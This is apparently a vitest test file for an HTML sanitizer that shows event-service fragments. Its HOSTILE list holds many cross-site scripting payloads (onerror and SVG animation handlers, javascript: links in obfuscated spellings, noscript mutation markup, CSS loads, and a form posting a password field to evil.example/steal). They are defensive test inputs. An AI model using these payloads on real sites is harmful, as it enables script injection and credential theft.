import './dom-shims';
import { beforeAll, describe, expect, it } from 'vitest';
import { applySettings } from '../src/settings';
import { loadSanitizer, showFragment, type FragmentOperations } from '../src/ui/sanitize';
import type { CallArg } from '../src/ui/inline-call';

const SERVICE = 'https://service.example/events/';
const OUTSIDE = 'https://evil.example';
const NAMES = ['changeval', 'feedback_submit', 'fdbck_click', 'fform_submit', 'poll'];

beforeAll(async () => {
  applySettings({ serviceHost: SERVICE }, 'https://app.example/');
  await loadSanitizer();
});

/** Shows markup in a holder of the page with operations that record their calls. */
function show(markup: string): { holder: HTMLElement; calls: CallArg[][] } {
  const holder = document.createElement('div');
  document.body.replaceChildren(holder);
  const calls: CallArg[][] = [];
  const operations: FragmentOperations = Object.fromEntries(
    NAMES.map((name) => [name, (...args: CallArg[]) => void calls.push([name, ...args])]),
  );
  showFragment(holder, markup, operations);
  return { holder, calls };
}

/** A rating fragment's own controls, as the service writes them. */
const CONTROLS = `<div class="rating"><p>How would you rate it?</p>
<label for="r3">3</label><input type="radio" id="r3" name="rate" value="3" class="star" onclick="changeval(3)">
<input type="hidden" id="prgm_id" name="pid" value="57">
<select id="mood" name="mood"><option value="a">A</option></select><textarea id="notes" name="notes">n</textarea>
<button id="send" class="submit" onclick="feedback_submit()">SUBMIT</button></div>`;

const FORBIDDEN = new Set([
  'script',
  'style',
  'link',
  'meta',
  'base',
  'iframe',
  'frame',
  'object',
  'embed',
  'noscript',
  'animate',
  'set',
  'animatemotion',
  'animatetransform',
]);

/** What could still run, load, send or leave the app. */
function leftovers(holder: HTMLElement): string[] {
  const found: string[] = [];
  const host = new URL(SERVICE).origin;
  for (const el of holder.querySelectorAll('*')) {
    const tag = el.localName;
    if (FORBIDDEN.has(tag)) found.push(`a ${tag}`);
    for (const { name, value } of el.attributes) {
      // as an address reads it: blanks and control characters do not count
      const bare = Array.from(value)
        .filter((c) => c.charCodeAt(0) > 32)
        .join('')
        .toLowerCase();
      if (name.startsWith('on')) found.push(`${tag} ${name}`);
      if (/javascript:|vbscript:|data:/.test(bare)) found.push(`${tag} ${name}=${value}`);
      if (bare.includes('evil.example')) found.push(`${tag} ${name} leads outside`);
      if (name === 'style' && /url\(|import|image-set|\\/.test(bare)) found.push(`${tag} style loads`);
      if (['action', 'formaction', 'srcset', 'popovertarget', 'commandfor', 'command'].includes(name))
        found.push(`${tag} ${name}`);
      if (name === 'src' && !value.startsWith(host)) found.push(`${tag} src ${value}`);
      if (
        (name === 'href' || name === 'xlink:href') &&
        !['a', 'area'].includes(tag) &&
        !value.startsWith('#')
      )
        found.push(`${tag} ${name}`);
    }
    if (tag === 'button' && el.getAttribute('type') !== 'button') found.push('a button that submits');
    if (tag === 'input' && /^(submit|image|reset)$/i.test(el.getAttribute('type') ?? ''))
      found.push('an input that submits');
    if (tag === 'form' && el.dispatchEvent(new Event('submit', { cancelable: true })))
      found.push('a form that sends');
  }
  return found;
}

/** The controls are there with their ids, names, values and classes, and make their calls. */
function expectControls(holder: HTMLElement, calls: CallArg[][]): void {
  const q = <T extends Element>(s: string) => holder.querySelector<T & HTMLInputElement>(s);
  expect(q('#prgm_id')?.value).toBe('57');
  expect([q('#r3')?.name, q('#r3')?.value, q('#r3')?.className]).toEqual(['rate', '3', 'star']);
  expect(q('label[for="r3"]')?.textContent).toBe('3');
  expect([q('#mood')?.value, q('#notes')?.value]).toEqual(['a', 'n']);
  calls.length = 0;
  q('#r3')?.click();
  q('#send')?.click();
  expect(calls).toEqual([['changeval', 3], ['feedback_submit']]);
}

/** Every shape of markup that would act in the app's name, each calling the canary where it could. */
const HOSTILE: [name: string, markup: string][] = [
  ['an image error handler', `<img src=x onerror=__canary(1)>`],
  ['an SVG animation', `<svg><animate onbegin=__canary(2) attributeName=x dur=1s /></svg>`],
  [
    'an SVG link that an animation turns into a script',
    `<svg><a><set attributeName="href" to="javascript:__canary(3)"/><animate attributeName="href" values="javascript:__canary(3)"/><text>t</text></a></svg>`,
  ],
  ['a details toggle', `<details open ontoggle=__canary(4)><summary>s</summary>d</details>`],
  [
    'a frame with a script',
    `<iframe srcdoc="<script>parent.__canary(5)</script>"></iframe><frame src="${OUTSIDE}">`,
  ],
  [
    'script links in three spellings',
    `<a href="javascript:__canary(6)">a</a><a href=" JaVaScRiPt:__canary(7)">b</a><a href="&#106;avascript:__canary(8)">c</a>`,
  ],
  [
    'a button whose form action is a script',
    `<form><button formaction="javascript:__canary(9)">go</button></form>`,
  ],
  [
    'markup hidden in a noscript title',
    `<noscript><p title="</noscript><img src=x onerror=__canary(10)>"></p></noscript>`,
  ],
  ['a refresh to an outside page', `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/away">`],
  [
    'a form that sends to an outside host',
    `<form action="${OUTSIDE}/steal" method="post" target="_top"><input name="pw" value="x"><input type="submit" value="Send"><input type="image" src="${OUTSIDE}/i.png"><input type="reset"></form>`,
  ],
  ['a base address', `<base href="${OUTSIDE}/">`],
  [
    'a style element',
    `<style>body { display: none }</style><svg><style>@import url(${OUTSIDE}/s.css);</style></svg>`,
  ],
  [
    'styles that fetch',
    `<div style="background:url(${OUTSIDE}/a.png)">a</div><p style="background-image:image-set('${OUTSIDE}/b.png' 1x)">b</p><p style="background:u\\72l(${OUTSIDE}/c.png)">c</p><p style="width:expression(__canary(11))">d</p>`,
  ],
  ['an SVG paint from outside', `<svg><rect width="5" height="5" fill="url(${OUTSIDE}/p.svg#g)"/></svg>`],
  [
    'images of other hosts',
    `<img src="${OUTSIDE}/e.png"><img src="//evil.example/f.png"><img src="data:image/svg+xml,<svg onload=__canary(12)>"><img src="${SERVICE}g.png" srcset="${OUTSIDE}/g.png 2x">`,
  ],
  [
    'objects and embeds',
    `<object data="${OUTSIDE}/o"></object><embed src="${OUTSIDE}/e"><link rel="stylesheet" href="${OUTSIDE}/l.css">`,
  ],
  [
    'SVG and MathML links',
    `<svg><image href="${OUTSIDE}/h.png"/><a xlink:href="javascript:__canary(13)"><text>s</text></a></svg><math href="javascript:__canary(14)"><mi>x</mi></math>`,
  ],
  [
    'a button that acts on the app',
    `<button popovertarget="myDropdown1" commandfor="app" command="show-modal">m</button>`,
  ],
  [
    'a handler that calls two things',
    `<button class="h" onclick="__canary(15);poll('1','2','3')">two</button>`,
  ],
  [
    'a call with a computed argument',
    `<button class="h" onclick="poll('7','101',__canary(16))">computed</button>`,
  ],
  ['a look-alike name', `<button class="h" onclick="pollx('7','101','2')">x</button>`],
  [
    'an operation reached through window',
    `<button class="h" onclick="window.poll('7','101','2')">w</button>`,
  ],
  ['a name of every object', `<button class="h" onclick="constructor('__canary(17)')">c</button>`],
  [
    'a call followed by more',
    `<button class="h" onclick="changeval(3)//">c</button><button class="h" onclick="changeval(3) changeval(4)">d</button>`,
  ],
  [
    'a call of an operation on load',
    `<img src="${SERVICE}s.png" onload="poll('7','101','2')"><input onfocus="fform_submit()" autofocus>`,
  ],
];

describe('a service fragment', () => {
  it.each(HOSTILE)('with %s keeps its controls and nothing of the payload', (_name, payload) => {
    const { holder, calls } = show(CONTROLS + payload);
    expect(leftovers(holder)).toEqual([]);
    // the payload's own controls call nothing
    for (const el of holder.querySelectorAll('*:not(#r3, #send, label)'))
      for (const event of ['click', 'change', 'input', 'load', 'focus', 'toggle'])
        el.dispatchEvent(new Event(event, { bubbles: true }));
    expect(calls).toEqual([]);
    expectControls(holder, calls);
  });

  it.each([
    [`onclick="changeval(3)"`, 'click', ['changeval', 3]],
    [`onclick="poll('12','101','2')"`, 'click', ['poll', '12', '101', '2']],
    [
      `onclick=" fdbck_click( &quot;Content&quot; , 'Good' ) ; "`,
      'click',
      ['fdbck_click', 'Content', 'Good'],
    ],
    [`onchange="changeval(-0.5)"`, 'change', ['changeval', -0.5]],
    [`onclick="fform_submit()"`, 'click', ['fform_submit']],
    [`onclick="poll('a b/c,d', &quot;it's&quot;, '')"`, 'click', ['poll', 'a b/c,d', "it's", '']],
  ])('turns %s into a listener that makes that call', (handler, event, call) => {
    const { holder, calls } = show(`<button id="c" ${handler}>c</button>`);
    const control = holder.querySelector('#c');
    expect(control?.getAttributeNames()).toEqual(['id', 'type']);
    control?.dispatchEvent(new Event(event, { bubbles: true }));
    expect(calls).toEqual([call]);
  });

  it.each([
    `changeval(3);;`,
    `changeval(3,)`,
    `changeval(,3)`,
    `changeval`,
    `changeval(3))`,
    `changeval(010)`,
    `changeval(1e3)`,
    `changeval(0x10)`,
    `changeval(+3)`,
    'changeval(`3`)',
    `changeval('a\\'b')`,
    `changeval("a\\u0022b")`,
    `changeval(x)`,
    `changeval(true)`,
    `return changeval(3)`,
    `javascript:changeval(3)`,
    `toString()`,
    `hasOwnProperty('poll')`,
  ])('drops the handler %s and calls nothing', (handler) => {
    const { holder, calls } = show(`<button id="c" onclick="${handler.replace(/"/g, '&quot;')}">c</button>`);
    const control = holder.querySelector<HTMLElement>('#c');
    expect(control?.getAttributeNames()).toEqual(['id', 'type']);
    control?.click();
    expect(calls).toEqual([]);
  });

  it('sends no form: Enter in a field and a tap on its submit button make only the calls of the buttons', () => {
    const { holder, calls } = show(
      `<form id="f" action="https://evil.example/"><input id="t" name="q1"><input type="radio" name="q0" onclick="fdbck_click('Content','Good')">` +
        `<button id="s" type="submit" onclick="fform_submit()">SUBMIT</button></form>`,
    );
    const form = holder.querySelector('form');
    let sent = 0;
    form?.addEventListener('submit', (ev) => void (ev.defaultPrevented || sent++));
    holder.querySelector<HTMLInputElement>('input[name="q0"]')?.click();
    holder.querySelector<HTMLElement>('#s')?.click();
    form?.requestSubmit();
    expect(sent).toBe(0);
    expect(calls).toEqual([['fdbck_click', 'Content', 'Good'], ['fform_submit']]);
    expect(holder.querySelector('#t')?.getAttribute('name')).toBe('q1');
  });

  it.each([
    ['color: #0b4f8a; position: fixed; inset: 0', true],
    ['font-weight: bold', true],
    ['background: url(x.png)', false],
    ['background: URL( "https://service.example/events/x.png" )', false],
    ["background-image: -webkit-image-set('x.png' 1x)", false],
    ['@import "x.css"', false],
    ['behavior: url(x.htc)', false],
    ['-moz-binding: url(x.xml#b)', false],
    ['color: \\72 ed', false],
  ])('keeps the inline style %j: %s', (style, kept) => {
    const { holder } = show(`<p id="p" style="${style.replace(/"/g, '&quot;')}">p</p>`);
    expect(holder.querySelector('#p')?.hasAttribute('style')).toBe(kept);
  });

  it.each([
    [`${SERVICE}speaker_images/a.png`, `${SERVICE}speaker_images/a.png`],
    ['speaker_images/b.png', `${SERVICE}speaker_images/b.png`],
    ['/other/c.png', 'https://service.example/other/c.png'],
    [`${OUTSIDE}/d.png`, null],
    ['//evil.example/e.png', null],
    ['http://service.example/events/f.png', null],
    ['data:image/png;base64,iVBORw0KGgo=', null],
    ['blob:https://service.example/1234', null],
  ])('shows the image %s from %s', (src, shown) => {
    const { holder } = show(`<img id="i" alt="plan" src="${src}">`);
    expect(holder.querySelector('#i')?.getAttribute('src') ?? null).toBe(shown);
  });

  it('keeps the look of a map: SVG shapes, local paints, lists and tables, and the body of a whole page', () => {
    const { holder } = show(
      `<!DOCTYPE html><html><head><title>Map</title><style>body{display:none}</style></head><body>` +
        `<svg viewBox="0 0 10 10"><defs><linearGradient id="g"><stop offset="0"/></linearGradient></defs>` +
        `<rect fill="url(#g)" width="5" height="5"/><text x="1" y="1">Hall A</text></svg>` +
        `<table><tr><td class="hall">Hall B</td></tr></table><ul><li>Foyer</li></ul></body></html>`,
    );
    expect(holder.querySelector('rect')?.getAttribute('fill')).toBe('url(#g)');
    expect(holder.textContent).toBe('Hall AHall BFoyer');
    expect(holder.querySelector('td.hall')).not.toBeNull();
    expect(leftovers(holder)).toEqual([]);
  });
});
